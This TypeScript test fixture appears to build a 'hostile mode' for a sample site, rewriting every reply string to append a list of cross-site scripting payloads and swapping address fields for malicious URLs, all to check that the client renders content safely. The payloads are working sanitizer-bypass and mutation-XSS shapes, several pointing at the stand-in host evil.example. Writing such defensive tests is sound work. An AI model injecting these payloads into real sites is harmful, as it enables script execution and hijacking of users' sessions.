/**
 * The hostile mode of the sample site: every text of every reply carries markup that would run
 * script (calling `window.__hostile()`) or take the app away if the client ever drew it unsafely,
 * and every address is one that must never be followed.
 */
const RUN = 'window.__hostile&&window.__hostile()';

/**
 * What every text carries. Each line is a way markup has been known to slip through a
 * sanitizer or to reach outside the app: handlers and scripts; frames of another host, one of
 * them protocol-relative; pictures of another host, of `data:` and of SVG; CSS `url()`; schemes
 * hidden behind a character reference or a tab; the shapes that turn into something else when
 * the browser parses a sanitizer's answer again (`svg` and `math` around `style`, `mglyph`,
 * `noscript`); forms, a base address, a refresh and a plugin; the app's own tap markers.
 */
const PAYLOAD = [
  `"><img src=x onerror="${RUN}"><script>${RUN}</script>`,
  `<a href="javascript:window.__hostile()" onclick="window.__hostile()">x</a><svg onload="window.__hostile()"></svg>`,
  '<iframe src="https://evil.example/embed/frame"></iframe><iframe src="//evil.example/embed/relative"></iframe>',
  '<img src="https://evil.example/picture.png" alt=""><img src="//evil.example/relative.png" alt="">',
  '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
  `<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/%3E" alt="">`,
  '<div style="background-image:url(https://evil.example/background.png)">b</div>',
  '<span style="background:url(&quot;javascript:window.__hostile()&quot;)">c</span>',
  '<a href="javascript&colon;window.__hostile()">e</a><a href="java&#x09;script:window.__hostile()">t</a>',
  '<a href="java\tscript:window.__hostile()">u</a>',
  `<svg><style><img src=x onerror="${RUN}"></style></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`,
  '<form action="https://evil.example/form"><input name="q"><button formaction="javascript:window.__hostile()">go</button></form>',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
  '<object data="https://evil.example/plugin.swf"></object>',
  '<span clickable="true" data-click="sidebar:toggle">s</span>',
].join('');

/**
 * A word of 200 letters without a break, which every text carries too (before its markup): a
 * long word or address of the site's must wrap inside its screen, never run past its edge.
 */
export const LONG_WORD = 'Unbroken'.repeat(25);

/** What every address field carries: a scheme that runs, a picture of another host, or no web address at all. */
const BAD_ADDRESSES = [
  'javascript:window.__hostile()',
  'https://evil.example/x.png" onerror="window.__hostile()',
  "data:text/html,<script>window.__hostile()</script>",
  '//evil.example/relative.png',
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"/>`,
  'java\tscript:window.__hostile()',
];

/** Fields that name types or steer the protocol: the client needs them to be what they are. */
const KEEP = new Set(['sModelType', 'sActionType', 'sType', 'sItemType', 'sObjectType', 'sObjectParentType', 'sObjectOwnerType', 'sAction', 'sUserTimezone', 'sRequestType', 'token']);

const isAddress = (key: string): boolean => /(_Url|Url|Src|Image|Img|Photo|Link|Href)$/i.test(key) || /^UserProfileImg/.test(key);

let turn = 0;

export function hostileCopy(value: unknown, key = ''): unknown {
  if (Array.isArray(value)) return value.map((v) => hostileCopy(v, key));
  if (value && typeof value === 'object') {
    const out: Record<string, unknown> = {};
    for (const [k, v] of Object.entries(value)) out[k] = hostileCopy(v, k);
    return out;
  }
  if (typeof value !== 'string' || KEEP.has(key)) return value;
  if (isAddress(key)) return BAD_ADDRESSES[turn++ % BAD_ADDRESSES.length];
  return `${value} ${LONG_WORD}${PAYLOAD}`;
}
